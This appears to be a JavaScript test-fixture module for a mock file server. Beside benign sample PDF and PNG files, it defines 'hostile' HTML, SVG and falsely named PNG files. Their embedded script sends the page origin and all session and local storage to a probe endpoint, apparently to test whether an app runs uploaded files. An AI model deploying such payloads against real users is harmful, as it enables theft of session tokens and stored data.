// Small files the app downloads, views and saves: GET "/files/{name}" serves
// a fixture with its MIME type; any other name answers 404.
const PNG_1X1 = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

const PDF_TEXT = [
  '%PDF-1.4',
  '1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj',
  '2 0 obj << /Type /Pages /Kids [3 0 R] /Count 1 >> endobj',
  '3 0 obj << /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] >> endobj',
  'trailer << /Root 1 0 R >>',
  '%%EOF',
].join('\n');

export const FILE_FIXTURES = {
  'sample.pdf': { contentType: 'application/pdf', bytes: Buffer.from(PDF_TEXT, 'utf8') },
  'sample.png': { contentType: 'image/png', bytes: Buffer.from(PNG_1X1, 'base64') },
};

/** Where a received file's script reports that it ran (recorded like every request). */
export const RECEIVED_FILE_PROBE = '/probe/received-file';

// Files whose content is a script that calls the probe when it runs, one
// served as HTML under a picture's name: what a hostile uploader can leave in
// a drive or on a task. The probe's place is filled in per reply.
const PROBE = '__PROBE__';
const probeScript = (name) =>
  `fetch('${PROBE}?file=${name}&origin=' + encodeURIComponent(location.origin) + '&storage=' + ` +
  `encodeURIComponent(JSON.stringify(Object.assign({}, sessionStorage, localStorage))), { mode: 'no-cors' });`;
const HOSTILE_FIXTURES = {
  'minutes.html': {
    contentType: 'text/html',
    text: `<!doctype html><p>纪要</p><script>${probeScript('html')}</script>`,
  },
  'diagram.svg': {
    contentType: 'image/svg+xml',
    text: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${probeScript('svg')}</script></svg>`,
  },
  'photo-page.png': {
    contentType: 'text/html',
    text: `<!doctype html><p>photo</p><script>${probeScript('png')}</script>`,
  },
};

/** The hostile files by the name a user sees, with their fixture: for drives and task attachments. */
export const RECEIVED_FILES = [
  { name: '纪要.html', fixture: 'minutes.html' },
  { name: '示意图.svg', fixture: 'diagram.svg' },
  { name: '现场照片.png', fixture: 'photo-page.png' },
];

/** Whether the name is one of the hostile fixtures. */
export const isHostileFile = (name) => Object.hasOwn(HOSTILE_FIXTURES, name);

/** The reply with a hostile file ("minutes.html", "diagram.svg", "photo-page.png"), its probe on the answering backend. */
export function hostileFileReply(headers, name) {
  const { text, contentType } = HOSTILE_FIXTURES[name];
  const body = Buffer.from(text.replaceAll(PROBE, `http://${headers.host}${RECEIVED_FILE_PROBE}`));
  return { status: 200, body, contentType };
}

/** The absolute address of a fixture file on the backend that answers the request. */
export function fileFixtureUrl(headers, name) {
  return `http://${headers.host}/files/${encodeURIComponent(name)}`;
}

export const fileRoutes = {
  'GET /files/*': ({ path, headers }) => {
    const name = decodeURIComponent(path.slice('/files/'.length));
    if (isHostileFile(name)) return hostileFileReply(headers, name);
    const fixture = FILE_FIXTURES[name];
    if (!fixture) return { status: 404, body: 'not found' };
    return { status: 200, body: fixture.bytes, contentType: fixture.contentType };
  },
};
